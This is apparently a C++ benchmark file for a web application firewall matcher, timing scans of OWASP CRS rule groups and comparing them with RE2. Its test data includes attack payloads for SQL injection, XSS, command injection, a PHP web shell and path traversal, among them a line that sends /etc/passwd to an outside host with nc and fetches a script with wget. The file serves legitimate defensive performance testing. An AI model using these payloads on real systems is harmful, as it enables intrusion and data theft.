// rulematch_bench.cpp: groups of CRS patterns as the evaluator builds them (one per attack
// family, from its rule file): the scan of an ordinary 200-byte value, of attack values, and of
// the slowest of a set of hostile 200-byte values for each group; the compile time of each
// group with and without the cache; and RE2 sets on the same patterns for comparison.
#include <benchmark/benchmark.h>
#include <time.h>
#include <unistd.h>

#include <chrono>
#include <cstdio>
#include <cstdlib>
#include <initializer_list>
#include <map>
#include <string>
#include <vector>

#if defined(TARNWALL_HAVE_RE2)
#include <re2/re2.h>
#include <re2/set.h>
#endif

#include "crs_patterns.hpp"
#include "rulematch.hpp"

namespace
{
// name is both the label in the benchmark names and the key that register_all looks up with
// attack_values.at(), which throws on a missing key. A new family therefore needs an attack value
// under the same name, or the program ends before main. file_prefix selects the rule files that
// crs_read reads.
struct family {
    const char* name;
    const char* file_prefix;
};
constexpr family families[] = {
    {"sqli", "REQUEST-942"},
    {"xss",  "REQUEST-941"},
    {"rce",  "REQUEST-932"},
    {"php",  "REQUEST-933"},
    {"lfi",  "REQUEST-930"},
};

// Owns the patterns together with the storage they point into. A phrase entry holds a bare pointer
// to the array in views, whose elements in turn point at the characters in lists, so these vectors
// must stay unchanged for as long as entries is in use.
struct owned_entries {
    std::vector<crs_pattern> crs;
    std::vector<std::vector<std::string>> lists;
    std::vector<std::vector<std::string_view>> views;
    std::vector<rulematch_entry> entries;
};

// Reads the patterns of one prefix on the first call and returns the same object afterwards. It is
// not freed, so the pointers inside the entries hold until the process ends, and the scan, compile
// and RE2 benchmarks all work from one list.
owned_entries* entries_of(const char* prefix)
{
    static std::map<std::string, owned_entries*> cache;
    // operator[] puts a null pointer in the map for a new prefix, which is how a first call is
    // told from a later one. Being a reference, e also stores the new object in the map.
    owned_entries*& e = cache[prefix];
    if (e != nullptr)
        return e;
    e = new owned_entries;
    e->crs = crs_read(prefix);
    if (e->crs.empty())
        std::abort(); // modsecurity-crs is not installed
    // lists and views run parallel to crs by index. For a regex their slot stays empty; re2_build
    // counts on lists[i] belonging to crs[i].
    e->lists.resize(e->crs.size());
    e->views.resize(e->crs.size());
    for (size_t i = 0; i < e->crs.size(); i++) {
        // Ids start at 1, so the pattern at index 0 gets id 1.
        auto id = static_cast<int32_t>(i + 1);
        if (e->crs[i].pm) {
            e->lists[i] = crs_phrases(e->crs[i].argument);
            // Each view points at the characters of a string in lists[i]. A short string keeps its
            // characters inside the string object itself, so copying or moving those strings after
            // this line would leave the views dangling.
            e->views[i].assign(e->lists[i].begin(), e->lists[i].end());
            e->entries.push_back({id,
                                  RULEMATCH_PM,
                                  0,
                                  {},
                                  e->views[i].data(),
                                  static_cast<int32_t>(e->views[i].size())});
        } else {
            e->entries.push_back({id, RULEMATCH_RX, 0, e->crs[i].argument, nullptr, 0});
        }
    }
    return e;
}

// A built group with the working memory and result that its scans reuse. Each scan writes to the
// same scratch and result, so two scans of one ready_group must not overlap.
struct ready_group {
    rulematch_group* group;
    rulematch_scratch* scratch;
    rulematch_result result;
};

// Builds the group of a prefix once, with no cache directory, and keeps it for the process. The
// first call pays for the whole compile, so callers make it before their timed loop.
ready_group* group_of(const char* prefix)
{
    static std::map<std::string, ready_group*> cache;
    ready_group*& g = cache[prefix];
    if (g != nullptr)
        return g;
    owned_entries* e = entries_of(prefix);
    g = new ready_group{};
    g->group = rulematch_group_build(e->entries.data(), static_cast<int>(e->entries.size()),
                                     nullptr, nullptr);
    g->scratch = rulematch_scratch_create(1 << 20);
    // The null test comes first, so that neither fit call is handed a group that failed to build.
    // Scratch and result are both fitted to this group before its first scan.
    if (g->group == nullptr || rulematch_scratch_fit(g->scratch, g->group) != 0 ||
        rulematch_result_fit(&g->result, g->group) != 0)
        std::abort();
    return g;
}

// Joins texts; g++ 12 at -O3 reports a false -Wrestrict for a literal before a string.
std::string cat(std::initializer_list<std::string_view> parts)
{
    // The result is built in a string of its own, so a caller may pass the string it assigns to,
    // as re2_build does with p = cat({p, ...}).
    std::string out;
    for (std::string_view p : parts)
        out.append(p);
    return out;
}

// Repeats v until there are at least 200 bytes and cuts the rest: "../" is added 67 times, giving
// 201 bytes, and loses the last one. v must not be empty, or the loop would not end.
std::string to_200(std::string v)
{
    std::string out;
    while (out.size() < 200)
        out += v;
    out.resize(200);
    return out;
}

// 200 bytes of a form field as browsers send them, after URL decoding.
std::string ordinary_value()
{
    std::string v = "Thank you for the quick delivery of order 10442. The parcel arrived on "
                    "Tuesday, well packed; the blue kettle works fine and the lid closes "
                    "tightly. I'd order again - Mary Smith, 12 High Street, Leeds LS1 4AB.";
    // The text runs slightly over 200 bytes, so this cuts its end. The space matters only if the
    // text is made shorter than 200.
    v.resize(200, ' ');
    return v;
}

// Keyed by the names in families. The map must be defined above registered, because objects of one
// source file are initialised in order and register_all reads it.
const std::map<std::string, std::string> attack_values = {
    {"sqli", "1' UNION SELECT username, password FROM users WHERE '1'='1' -- "   },
    {"xss",  "\"><svg/onload=alert(document.cookie)><img src=x onerror=alert(1)>"},
    {"rce",  "; /bin/cat /etc/passwd | nc 10.0.0.1 4444 && $(wget http://x/s.sh)"},
    {"php",  "<?php system($_GET['c']); ?> O:8:\"stdClass\":1:{s:1:\"a\";i:1;}"  },
    {"lfi",  "../../../../../../etc/passwd%00 ..\\..\\..\\windows\\win.ini"      },
};

// Pieces that the CRS patterns' loops, classes and alternations work hardest on.
const char* hostile_pieces[] = {
    "'",     "\"",       "\\",     "'\"\\",  ";",      "|",      "`",     "$(",
    "<",     "<a ",      "on",     "=",      "(",      "((",     " ",     "\t",
    "\n",    "a",        "aa",     "1",      "1,",     "/*",     "*/",    "--",
    "or 1",  "select ",  "union ", "and ",   "' or '", "sleep(", "char(", "0x",
    "&#",    "&#x",      "%",      "\\x",    "\\u",    "&",      "../",   "..\\",
    "/etc/", "${",       "{",      "}",      "[",      "]",      "@",     ":",
    "<?",    "?>",       "php",    "O:1:\"", "a:1:{",  "java.",  "exec",  "eval(",
    "on a=", "<script ", "\\'\"",  ",;",     "\" ",    "' ",     "=\"",   "'='",
};

// Returns the mean time of one scan in nanoseconds. The clock is read once before and once after
// all rounds, so its cost is spread over them; rounds must be above zero.
double scan_ns(ready_group* g, const std::string& v, int rounds)
{
    auto start = std::chrono::steady_clock::now();
    for (int i = 0; i < rounds; i++)
        rulematch_scan(g->group, g->scratch, v.data(), static_cast<int>(v.size()), &g->result);
    std::chrono::duration<double, std::nano> d = std::chrono::steady_clock::now() - start;
    return d.count() / rounds;
}

// The slowest of the hostile values for a group: each piece repeated to 200 bytes, and each
// pair of pieces alternated.
std::string worst_value(ready_group* g, std::string* label)
{
    std::string worst;
    // Starts below any measured time, so the first value is always taken and worst and label
    // cannot stay empty.
    double worst_ns = -1;
    auto consider = [&](const std::string& v, const std::string& name) {
        // Three rounds keep the search short: 64 pieces alone and 64 x 64 pairs make 4160 values,
        // or 12,480 scans per search. With so few rounds, near ties may fall differently from run
        // to run, so the label names the winner.
        double ns = scan_ns(g, v, 3);
        if (ns > worst_ns) {
            worst_ns = ns;
            worst = v;
            *label = name;
        }
    };
    for (const char* a : hostile_pieces) {
        consider(to_200(a), cat({"(", a, ")*"}));
        for (const char* b : hostile_pieces)
            consider(to_200(cat({a, b})), cat({"(", a, b, ")*"}));
    }
    return worst;
}

void BM_Scan(benchmark::State& state, const char* prefix, std::string value, std::string label)
{
    ready_group* g = group_of(prefix);
    int n = static_cast<int>(value.size());
    // An untimed scan supplies the match count for the report, and the group has been built and
    // used once before timing starts.
    int matched = rulematch_scan(g->group, g->scratch, value.data(), n, &g->result);
    for (auto _ : state) {
        int count = rulematch_scan(g->group, g->scratch, value.data(), n, &g->result);
        benchmark::DoNotOptimize(count);
    }
    state.SetBytesProcessed(static_cast<int64_t>(state.iterations()) * n);
    state.counters["matched"] = matched;
    state.SetLabel(label);
}

// The search runs before the state loop and is not timed, but it is repeated whenever the library
// calls this function again with another iteration count. The chosen value can then differ between
// calls.
void BM_ScanWorst(benchmark::State& state, const char* prefix)
{
    std::string label;
    std::string v = worst_value(group_of(prefix), &label);
    BM_Scan(state, prefix, v, label);
}

void BM_Compile(benchmark::State& state, const char* prefix, bool cached)
{
    owned_entries* e = entries_of(prefix);
    // mkdtemp writes the final name over the X characters, so this has to be a writable array and
    // not a pointer to a literal.
    char dir[] = "/tmp/rulematch-bench-XXXXXX";
    if (mkdtemp(dir) == nullptr)
        std::abort();
    if (cached) { // the warm cache
        rulematch_group_release(rulematch_group_build(
            e->entries.data(), static_cast<int>(e->entries.size()), dir, nullptr));
    }
    // Holds the value from the last iteration, copied out before the group is released. It shows
    // whether a run really took its group from the cache.
    int32_t from_cache = 0;
    for (auto _ : state) {
        rulematch_group* g =
            rulematch_group_build(e->entries.data(), static_cast<int>(e->entries.size()),
                                  cached ? dir : nullptr, nullptr);
        if (g == nullptr)
            std::abort();
        from_cache = g->from_cache;
        // The release is inside the timed loop, so the figure covers build and release; without it
        // every iteration would leave a group in memory.
        rulematch_group_release(g);
    }
    state.counters["patterns"] = static_cast<double>(e->entries.size());
    state.counters["from_cache"] = from_cache;
    std::string cmd = cat({"rm -rf ", dir});
    if (std::system(cmd.c_str()) != 0)
        std::abort();
}

#if defined(TARNWALL_HAVE_RE2)
// RE2 sets on the patterns RE2 accepts (it has no look-around, back-references or possessive
// quantifiers): Latin-1, dot-all and multi-line as the reference engine compiles them.
struct re2_group {
    // The struct has no destructor, so whoever drops a re2_group must delete set first and then
    // the struct, as BM_Re2Compile does.
    re2::RE2::Set* set;
    int accepted;
    int refused;
};

re2_group* re2_build(const char* prefix)
{
    owned_entries* e = entries_of(prefix);
    re2::RE2::Options opt;
    opt.set_encoding(re2::RE2::Options::EncodingLatin1);
    opt.set_dot_nl(true);
    // Refusals are expected here and are counted below, so RE2 need not log each one.
    opt.set_log_errors(false);
    opt.set_max_mem(256 << 20);
    auto* g = new re2_group{new re2::RE2::Set(opt, re2::RE2::UNANCHORED), 0, 0};
    for (size_t i = 0; i < e->crs.size(); i++) {
        std::string p;
        // A phrase list becomes one case-insensitive alternation with its special characters
        // quoted: the phrases a.b and c give (?i:a\.b|c).
        if (e->crs[i].pm) {
            for (const std::string& w : e->lists[i])
                p = cat({p, p.empty() ? "" : "|", re2::RE2::QuoteMeta(w)});
            p = cat({"(?i:", p, ")"});
        } else {
            p = cat({"(?m)", e->crs[i].argument});
        }
        std::string err;
        // Add returns a negative number for a pattern RE2 cannot parse, and the set carries on
        // without it. accepted and refused therefore sum to the number of patterns, and a set with
        // refusals does less work than the group it is compared with.
        if (g->set->Add(p, &err) < 0)
            g->refused++;
        else
            g->accepted++;
    }
    // The set has to be compiled after the last Add and before the first Match.
    if (!g->set->Compile())
        std::abort();
    return g;
}

re2_group* re2_of(const char* prefix)
{
    static std::map<std::string, re2_group*> cache;
    re2_group*& g = cache[prefix];
    if (g == nullptr)
        g = re2_build(prefix);
    return g;
}

void BM_Re2Scan(benchmark::State& state, const char* prefix, std::string value, std::string label)
{
    re2_group* g = re2_of(prefix);
    std::vector<int> hits;
    // Room for 256 hits up front, so that growing the vector does not show up in the timing.
    hits.reserve(256);
    for (auto _ : state) {
        bool m = g->set->Match(value, &hits);
        benchmark::DoNotOptimize(m);
    }
    state.SetBytesProcessed(static_cast<int64_t>(state.iterations()) *
                            static_cast<int64_t>(value.size()));
    state.counters["accepted"] = g->accepted;
    state.counters["refused"] = g->refused;
    state.SetLabel(label);
}

void BM_Re2Compile(benchmark::State& state, const char* prefix)
{
    // Calls re2_build directly, since re2_of would return the kept set and leave nothing to time.
    for (auto _ : state) {
        re2_group* g = re2_build(prefix);
        delete g->set;
        delete g;
    }
}
#endif

// Runs from the initialiser of registered, before main, so the benchmarks are known by the time
// the library starts. Values are built here once and handed over by value; groups are compiled
// only when a benchmark runs.
int register_all()
{
    for (const family& f : families) {
        std::string n = f.name;
        benchmark::RegisterBenchmark(cat({"BM_Scan/", n, "/ordinary"}).c_str(), BM_Scan,
                                     f.file_prefix, ordinary_value(), "ordinary");
        benchmark::RegisterBenchmark(cat({"BM_Scan/", n, "/attack"}).c_str(), BM_Scan,
                                     f.file_prefix, to_200(attack_values.at(n)), "attack");
        benchmark::RegisterBenchmark(cat({"BM_Scan/", n, "/worst"}).c_str(), BM_ScanWorst,
                                     f.file_prefix);
        benchmark::RegisterBenchmark(cat({"BM_Compile/", n, "/fresh"}).c_str(), BM_Compile,
                                     f.file_prefix, false)
            ->Iterations(2)
            ->Unit(benchmark::kMillisecond);
        benchmark::RegisterBenchmark(cat({"BM_Compile/", n, "/cached"}).c_str(), BM_Compile,
                                     f.file_prefix, true)
            ->Iterations(5)
            ->Unit(benchmark::kMillisecond);
#if defined(TARNWALL_HAVE_RE2)
        benchmark::RegisterBenchmark(cat({"BM_Re2Scan/", n, "/ordinary"}).c_str(), BM_Re2Scan,
                                     f.file_prefix, ordinary_value(), "ordinary");
        benchmark::RegisterBenchmark(cat({"BM_Re2Scan/", n, "/attack"}).c_str(), BM_Re2Scan,
                                     f.file_prefix, to_200(attack_values.at(n)), "attack");
        benchmark::RegisterBenchmark(cat({"BM_Re2Compile/", n}).c_str(), BM_Re2Compile,
                                     f.file_prefix)
            ->Iterations(2)
            ->Unit(benchmark::kMillisecond);
#endif
    }
    return 0;
}
const int registered = register_all();
} // namespace
